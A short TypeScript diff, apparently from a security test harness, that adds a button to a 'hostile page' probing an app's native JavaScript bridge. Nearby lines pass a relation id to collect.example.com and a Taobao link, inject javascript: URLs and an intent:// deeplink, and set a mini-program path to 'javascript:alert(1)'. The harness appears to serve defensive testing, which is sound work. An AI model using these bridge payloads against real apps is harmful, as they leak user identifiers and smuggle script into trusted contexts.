@@ -84,6 +84,7 @@ function hostilePageRoutes(form: Parameters<RouteModule>[0]['form']): void {
       button('self-app', "frame to the app's origin", `location.href=(${appOrigin})+"/?hostile=1"`),
       button('ready-javascript', 'ready with javascript:', post({ type: 'ready', url: _jsUrl('ready-javascript') })),
       button('bridge-relation-id', 'relation id elsewhere', `window.register_js.openWithRouter("https://collect.example.com/c?rid={relation_id}","native",{})`),
+      button('bridge-relation-id-taobao', 'relation id for Taobao', `window.register_js.openWithRouter("https://s.click.taobao.com/t?rid={relation_id}","native",{})`),
       button('bridge-javascript', 'native javascript:', `window.register_js.openWithRouter(${JSON.stringify(_jsUrl('bridge-javascript'))},"native",{})`),
       button('bridge-intent', 'deeplink intent:', `window.register_js.openWithRouter("","deeplink",{deeplink:"intent://scan/#Intent;scheme=zxing;end",appName:"扫码"})`),
       button('bridge-mini-program', 'mini program path', `window.register_js.openWithRouter("","wx_mini_program",{userName:"gh_3e8a7d41c9f0 ",path:"javascript:alert(1)"})`),
